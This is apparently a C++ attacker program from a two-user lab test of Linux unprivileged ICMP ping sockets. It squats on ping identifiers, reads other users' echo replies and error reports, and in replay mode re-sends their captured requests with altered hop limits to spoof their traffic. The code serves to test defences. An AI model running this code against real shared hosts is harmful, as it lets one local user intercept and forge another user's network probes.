// The attacker of the two-user lab case, run as a user of its own whom
// net.ipv4.ping_group_range admits: once <folder>/go appears it binds an
// ICMP ping socket to every identifier it can (as many as its limit of open
// files allows), then, until <folder>/stop appears or 90 s have passed (150 for a replay),
// reads whatever those sockets receive and sends requests of its own with
// hop limits that end at the routers, whose reports reach every raw socket
// of the host (the victim's helper's among them).
//
// It asks first for the identifiers that /proc/net/icmp shows held. It
// writes <folder>/bound ("<bound> <held by others>") once bound, and
// <folder>/stolen (the count of echo replies that were not its own) at the
// end.
//
// With a third argument "replay" it sends nothing of its own. Whatever of
// another user's it reads - an echo reply, or the report of a router
// quoting a request (the sockets ask for their errors) - it sends again
// to the same destination under the same identifier, sequence number and
// data with a hop limit of 1, then under the next sequence numbers with
// that data at hop limit 64, and for a while at hop limit 1 again and
// again: the routers' reports and the destination's replies then quote
// what looks like the other user's requests. It writes
// <folder>/replayed ("<read> <sent>") at the end. It does so in 4
// processes, whose files are named bound.K and replayed.K (K = 0..3).
#include <arpa/inet.h>
#include <linux/errqueue.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/epoll.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <cstdio>
#include <cstring>
#include <fstream>
#include <map>
#include <set>
#include <string>
#include <tuple>
#include <vector>

namespace {

using Clock = std::chrono::steady_clock;
const char kMarker[] = "SQUATTER";
constexpr int kReplayers = 4;

bool exists(const std::string& path) { return access(path.c_str(), F_OK) == 0; }

void writeFile(const std::string& path, const std::string& text) {
  const std::string temporary = path + ".new";
  std::ofstream(temporary) << text << "\n";
  std::rename(temporary.c_str(), path.c_str());
}

// The identifiers other ping sockets hold, as /proc/net/icmp lists them:
// what a squatter wants first.
std::vector<uint16_t> heldIdentifiers() {
  std::vector<uint16_t> out;
  std::ifstream in("/proc/net/icmp");
  std::string line;
  std::getline(in, line);  // the heading
  while (std::getline(in, line)) {
    unsigned address = 0, port = 0;
    if (std::sscanf(line.c_str(), " %*d: %x:%x", &address, &port) == 2)
      out.push_back(static_cast<uint16_t>(port));
  }
  return out;
}

// Another user's echo, heard on socket `s`: its sequence number, data and
// destination (the identifier is the socket's own).
struct Heard {
  int s = -1;
  uint16_t sequence = 0;
  std::vector<uint8_t> data;
  sockaddr_in to{};
};

// What `s` holds of another user's: echo replies, and in its error queue
// the requests that routers' reports quote.
void readForeign(int s, std::vector<Heard>* out) {
  uint8_t buf[2048];
  for (int k = 0; k < 16; ++k) {
    sockaddr_in from{};
    socklen_t fromLen = sizeof from;
    const ssize_t got =
        recvfrom(s, buf, sizeof buf, MSG_DONTWAIT, reinterpret_cast<sockaddr*>(&from), &fromLen);
    if (got < 8) break;
    if (got >= static_cast<ssize_t>(8 + sizeof kMarker) &&
        std::memcmp(buf + 8, kMarker, sizeof kMarker) == 0)
      continue;
    out->push_back({s, static_cast<uint16_t>(buf[6] << 8 | buf[7]), {buf + 8, buf + got}, from});
  }
  for (int k = 0; k < 16; ++k) {
    alignas(cmsghdr) uint8_t control[512];
    sockaddr_in to{};
    iovec iov{buf, sizeof buf};
    msghdr m{};
    m.msg_name = &to;
    m.msg_namelen = sizeof to;
    m.msg_iov = &iov;
    m.msg_iovlen = 1;
    m.msg_control = control;
    m.msg_controllen = sizeof control;
    const ssize_t got = recvmsg(s, &m, MSG_ERRQUEUE | MSG_DONTWAIT);
    if (got < 0) break;
    // The quoted request, from its ICMP header on; the name is where it went.
    if (got < 8 || buf[0] != 8) continue;
    out->push_back({s, static_cast<uint16_t>(buf[6] << 8 | buf[7]), {buf + 8, buf + got}, to});
  }
}

void sendAs(const Heard& h, uint16_t sequence, int ttl) {
  std::vector<uint8_t> request(8, 0);
  request[0] = 8;
  request[6] = static_cast<uint8_t>(sequence >> 8);
  request[7] = static_cast<uint8_t>(sequence);
  request.insert(request.end(), h.data.begin(), h.data.end());
  setsockopt(h.s, IPPROTO_IP, IP_TTL, &ttl, sizeof ttl);
  sendto(h.s, request.data(), request.size(), 0, reinterpret_cast<const sockaddr*>(&h.to),
         sizeof h.to);
}

// Until <folder>/stop or `limit`: replays what it hears (see the top), and
// every 20 ms, for 3 s after the latest it heard on a socket, sends the
// next 8 sequence numbers with its data at hop limit 1, so that routers'
// reports quoting them come while such a request of the other user's is
// under way.
void replay(const std::string& folder, const std::string& suffix, int ep, Clock::time_point limit) {
  constexpr int kAhead = 8;
  size_t read = 0, sent = 0;
  // What it sent itself, whose answers look the same as the other user's:
  // heard again, they are not replayed (nor would they end).
  std::set<std::tuple<int, uint16_t, std::vector<uint8_t>>> done;
  std::map<int, std::pair<Heard, Clock::time_point>> latest;
  auto nextGuess = Clock::now();
  while (!exists(folder + "/stop") && Clock::now() < limit) {
    epoll_event events[64];
    const int n = epoll_wait(ep, events, 64, 5);
    std::vector<Heard> heard;
    for (int i = 0; i < n; ++i) readForeign(events[i].data.fd, &heard);
    for (const Heard& h : heard) {
      if (!done.insert({h.s, h.sequence, h.data}).second) continue;
      ++read;
      for (uint16_t next = 1; next <= kAhead; ++next)
        done.insert({h.s, static_cast<uint16_t>(h.sequence + next), h.data});
      latest[h.s] = {h, Clock::now()};
      sendAs(h, h.sequence, 1);
      ++sent;
      for (uint16_t next = 1; next <= 4; ++next) {
        sendAs(h, static_cast<uint16_t>(h.sequence + next), 64);
        ++sent;
      }
    }
    if (Clock::now() < nextGuess) continue;
    nextGuess = Clock::now() + std::chrono::milliseconds(20);
    for (const auto& [socket, last] : latest) {
      if (Clock::now() - last.second > std::chrono::seconds(3)) continue;
      for (uint16_t next = 1; next <= kAhead; ++next) {
        sendAs(last.first, static_cast<uint16_t>(last.first.sequence + next), 1);
        ++sent;
      }
    }
  }
  writeFile(folder + "/replayed" + suffix, std::to_string(read) + " " + std::to_string(sent));
}

}  // namespace

int main(int argc, char** argv) {
  const bool replaying = argc == 4 && std::strcmp(argv[3], "replay") == 0;
  if (argc != 3 && !replaying) return 2;
  const std::string folder = argv[1];
  sockaddr_in dest{};
  dest.sin_family = AF_INET;
  if (inet_pton(AF_INET, argv[2], &dest.sin_addr) != 1) return 2;

  const auto start = Clock::now();
  // A replayer serves a longer case: page traces and a watch.
  const auto limit = start + std::chrono::seconds(replaying ? 150 : 90);
  while (!exists(folder + "/go") && Clock::now() < limit) usleep(20000);

  rlimit files{};
  getrlimit(RLIMIT_NOFILE, &files);
  files.rlim_cur = files.rlim_max;
  setrlimit(RLIMIT_NOFILE, &files);

  // A replayer wants every identifier, more than one process's limit of
  // open files may hold: it works in kReplayers processes, each beginning
  // with a quarter of its own and writing its files with its number.
  std::string suffix;
  uint32_t first = 1;
  if (replaying) {
    int index = 0;
    while (index + 1 < kReplayers && fork() > 0) ++index;
    suffix = "." + std::to_string(index);
    first = 1 + static_cast<uint32_t>(index) * (65536 / kReplayers);
  }

  // Kept free for epoll and for writing its results once every other
  // descriptor is a socket.
  int spare[2] = {dup(2), dup(2)};
  std::vector<int> sockets;
  size_t heldByOthers = 0;
  std::vector<uint16_t> order = heldIdentifiers();
  for (uint32_t n = 0; n < 65535; ++n)
    order.push_back(static_cast<uint16_t>(1 + (first - 1 + n) % 65535));
  for (const uint16_t id : order) {
    if (id == 0) continue;
    const int s = socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK | SOCK_CLOEXEC, IPPROTO_ICMP);
    if (s < 0) break;  // out of descriptors: all it can
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_port = htons(id);
    const int on = 1;
    if (replaying) setsockopt(s, IPPROTO_IP, IP_RECVERR, &on, sizeof on);
    if (bind(s, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0) {
      sockets.push_back(s);
      continue;
    }
    if (errno == EADDRINUSE) ++heldByOthers;
    close(s);
  }
  close(spare[0]);
  close(spare[1]);
  const int ep = epoll_create1(EPOLL_CLOEXEC);
  for (int s : sockets) {
    epoll_event ev{};
    ev.events = EPOLLIN;
    ev.data.fd = s;
    epoll_ctl(ep, EPOLL_CTL_ADD, s, &ev);
  }
  writeFile(folder + "/bound" + suffix,
            std::to_string(sockets.size()) + " " + std::to_string(heldByOthers));
  if (replaying) {
    replay(folder, suffix, ep, limit);
    return 0;
  }

  size_t stolen = 0;
  uint8_t request[8 + sizeof kMarker] = {8, 0, 0, 0, 0, 0, 0, 0};
  std::memcpy(request + 8, kMarker, sizeof kMarker);
  auto nextProbe = Clock::now();
  uint16_t sequence = 0;
  while (!exists(folder + "/stop") && Clock::now() < limit && !sockets.empty()) {
    if (Clock::now() >= nextProbe) {
      nextProbe += std::chrono::milliseconds(20);
      for (size_t i = 0; i < 8 && i < sockets.size(); ++i) {
        const int ttl = 1 + static_cast<int>((sequence + i) % 3);
        setsockopt(sockets[i], IPPROTO_IP, IP_TTL, &ttl, sizeof ttl);
        request[6] = static_cast<uint8_t>(sequence >> 8);
        request[7] = static_cast<uint8_t>(sequence);
        sendto(sockets[i], request, sizeof request, 0, reinterpret_cast<sockaddr*>(&dest),
               sizeof dest);
      }
      ++sequence;
    }
    epoll_event events[64];
    const int n = epoll_wait(ep, events, 64, 10);
    for (int i = 0; i < n; ++i) {
      uint8_t reply[2048];
      for (int k = 0; k < 16; ++k) {
        const ssize_t got = recv(events[i].data.fd, reply, sizeof reply, MSG_DONTWAIT);
        if (got < 0) break;
        const bool ours = got >= static_cast<ssize_t>(8 + sizeof kMarker) &&
                          std::memcmp(reply + 8, kMarker, sizeof kMarker) == 0;
        if (!ours) ++stolen;
      }
    }
  }
  writeFile(folder + "/stolen", std::to_string(stolen));
  return 0;
}
